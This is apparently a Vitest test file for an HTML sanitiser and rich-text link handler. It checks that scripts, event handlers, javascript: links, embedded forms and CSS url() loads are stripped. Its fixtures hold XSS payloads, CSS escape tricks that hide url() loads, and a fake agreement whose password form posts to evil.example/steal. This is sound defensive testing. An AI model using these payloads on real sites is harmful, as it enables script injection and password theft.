// @vitest-environment jsdom
// DOMPurify fails open under happy-dom, so the sanitising is proven on jsdom.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { device } from '@/platform'
import { onRichTextClick, sanitizeHtml } from './sanitize'

/**
 * Parses the sanitised string back into a detached box, so the tests query the elements a browser
 * would build instead of comparing text.
 */
const render = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

const CONTROLS = 'form, input, button, select, option, optgroup, textarea, datalist, output, fieldset, label'

describe('sanitizeHtml', () => {
  // Compared as exact strings: a dropped script takes its code with it, while a refused attribute
  // leaves its element in place, so the javascript: link survives as a bare anchor around its
  // text.
  it.each([
    ['<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<p style="color:red"><b>粗体</b></p>', '<p style="color:red"><b>粗体</b></p>'],
  ])('%s → %s', (input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

  // Without the fallback to '' in sanitizeHtml, String(undefined) would put the word "undefined"
  // on the screen.
  it('turns a missing text into an empty one', () => {
    expect(sanitizeHtml(undefined)).toBe('')
  })

  // Forbidden tags are unwrapped, not cut out with their content: the label goes but 密码 stays, the
  // button goes but 同意 stays. An agreement must not lose its wording along with its form.
  it('an agreement carrying a form to another site keeps its words and loses every control and loading style', () => {
    const box = render(
      '<h3>用户协议</h3><form action="https://evil.example/steal" method="post">' +
        '<label>密码<input name="pw" type="password" placeholder="请输入密码"></label>' +
        '<select name="s"><optgroup label="g"><option>一</option></optgroup></select><textarea name="t">备注</textarea>' +
        '<fieldset><legend>确认</legend><input list="d"><datalist id="d"><option value="x"></option></datalist><output>0</output></fieldset>' +
        '<button type="submit" formaction="https://evil.example/b">同意</button></form>' +
        '<p style="background:url(https://evil.example/t.png)">第一条 正文</p>',
    )
    expect(box.querySelectorAll(CONTROLS)).toHaveLength(0)
    // The foreign host sits in three places here, the form's action, the button's formaction and
    // the paragraph's background, so this fails if a single one gets through.
    expect(box.innerHTML).not.toMatch(/url\(|evil\.example/i)
    expect(box.querySelector('[action], [formaction], [method]')).toBeNull()
    for (const words of ['用户协议', '第一条 正文', '密码', '备注', '同意']) expect(box.textContent).toContain(words)
  })

  // These rows need the escapes decoded before the pattern is tried: in u\72l( the hex 72 is "r",
  // giving url(. In the last row the space after \6c belongs to the escape and is swallowed with
  // it.
  it.each([
    ['background:URL( "https://t.example/a.png" )'],
    ['background-image:u\\72l(https://t.example/a.png)'],
    ['background-image:-webkit-image-set("https://t.example/a.png" 1x)'],
    ['background-image:image-set("https://t.example/a.png" 1x)'],
    ['list-style:url(https://t.example/a.png) inside; color:red'],
    ['cursor:url(https://t.example/c.cur), auto'],
    ['background:\\75\\72\\6c (https://t.example/a.png)'],
  ])('a style that loads (%s) is dropped, the element stays', (style) => {
    const box = render(`<p style='${style}'>正文</p>`)
    expect(box.querySelector('p')?.textContent).toBe('正文')
    // The hook drops the whole attribute, not the one declaration, so the harmless color:red in
    // the list-style row goes too.
    expect(box.querySelector('[style]')).toBeNull()
  })

  // Each row ends in a plain paragraph, which shows that removing the element did not swallow the
  // text after it.
  it.each([
    ['<style>p{background:url(https://t.example/a.png)}</style><p>正文</p>', 'style'],
    ['<iframe src="https://evil.example"></iframe><p>正文</p>', 'iframe'],
    ['<object data="https://evil.example/x.swf"></object><p>正文</p>', 'object'],
    ['<embed src="https://evil.example/x.swf"><p>正文</p>', 'embed'],
    ['<svg><a href="https://evil.example"><text>x</text></a><script>alert(1)</script></svg><p>正文</p>', 'svg, script, a'],
    ['<math><mi xlink:href="javascript:alert(1)">x</mi></math><p>正文</p>', 'math, mi'],
    ['<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,9,9"></map><p>正文</p>', 'map, area'],
  ])('%s keeps no %s', (html, selector) => {
    const box = render(html)
    expect(box.querySelector(selector)).toBeNull()
    expect(box.textContent).toContain('正文')
  })

  it('keeps ordinary rich text: headings, lists, tables, pictures, plain styles and links', () => {
    const box = render(
      '<h3>标题</h3><p style="color:#333;text-align:center"><strong>加粗</strong><a href="https://example.com/x">链接</a></p>' +
        '<ol><li>一</li></ol><table><tr><td>格</td></tr></table><img src="/a.png" alt="图">',
    )
    expect(box.querySelector('h3')?.textContent).toBe('标题')
    // The style must come back character for character, since the hook keeps or drops a value but
    // never rewrites it; decoding serves the check alone.
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:#333;text-align:center')
    // a font name pasted from a word processor comes escaped
    expect(render('<p style=\'font-family:"\\5FAE\\8F6F\\96C5\\9ED1"\'>字</p>').querySelector('p')?.getAttribute('style')).toBe('font-family:"\\5FAE\\8F6F\\96C5\\9ED1"')
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x')
    expect(box.querySelector('td')?.textContent).toBe('格')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/a.png')
  })
})

describe('a tap on a link in rich text', () => {
  afterEach(() => {
    document.body.innerHTML = ''
    history.replaceState(null, '', '/')
  })

  // Sets the markup unsanitised, so the handler is tested by itself and meets hrefs such as
  // javascript: that sanitizeHtml would have removed. The spy is undone between tests by
  // restoreMocks in the vitest config, so calls don't add up over the rows.
  function tap(html: string, on = 'a') {
    const open = vi.spyOn(device, 'openURL').mockReturnValue(true)
    const box = document.createElement('div')
    box.innerHTML = html
    box.addEventListener('click', onRichTextClick)
    document.body.appendChild(box)
    const before = location.href
    // It must bubble, as the listener is on the box and not on the link, and be cancelable, or
    // defaultPrevented would stay false whatever the handler did.
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector(on)!.dispatchEvent(ev)
    return { open, ev, moved: location.href !== before }
  }

  // The click lands on a span inside the link, so the handler has to climb to the anchor. The
  // padded address shows the trimming.
  it.each([
    ['https://example.com/x?a=1&b=2', 'https://example.com/x?a=1&b=2'],
    ['  http://example.com/y  ', 'http://example.com/y'],
  ])('%j opens in the outside browser, and the app stays', (href, opened) => {
    const { open, ev, moved } = tap(`<p><a href="${href}"><span>去看看</span></a></p>`, 'span')
    expect(open.mock.calls).toEqual([[opened]])
    expect(ev.defaultPrevented).toBe(true)
    expect(moved).toBe(false)
  })

  // Two ways to nothing: '#/pages/login/index', the bare path and '' have no base to resolve
  // against, so new URL throws; mailto:, tel:, ftp: and the rest parse but fail the protocol
  // check. The default is cancelled before either.
  it.each(['#/pages/login/index', '/pages/login/index', 'mailto:a@example.com', 'tel:10086', 'javascript:alert(1)', 'data:text/html,x', 'ftp://example.com/f', ''])(
    '%j does nothing: no outside browser, no move of the app',
    (href) => {
      const { open, ev, moved } = tap(`<a href="${href}">链接</a>`)
      expect(open).not.toHaveBeenCalled()
      expect(ev.defaultPrevented).toBe(true)
      expect(moved).toBe(false)
    },
  )

  // The search for a link goes upwards from the paragraph, so the anchor inside it is not found
  // and the handler returns before cancelling anything.
  it('a tap beside the links is left alone', () => {
    const { open, ev } = tap('<p>正文 <a href="https://example.com/x">链接</a></p>', 'p')
    expect(open).not.toHaveBeenCalled()
    expect(ev.defaultPrevented).toBe(false)
  })
})
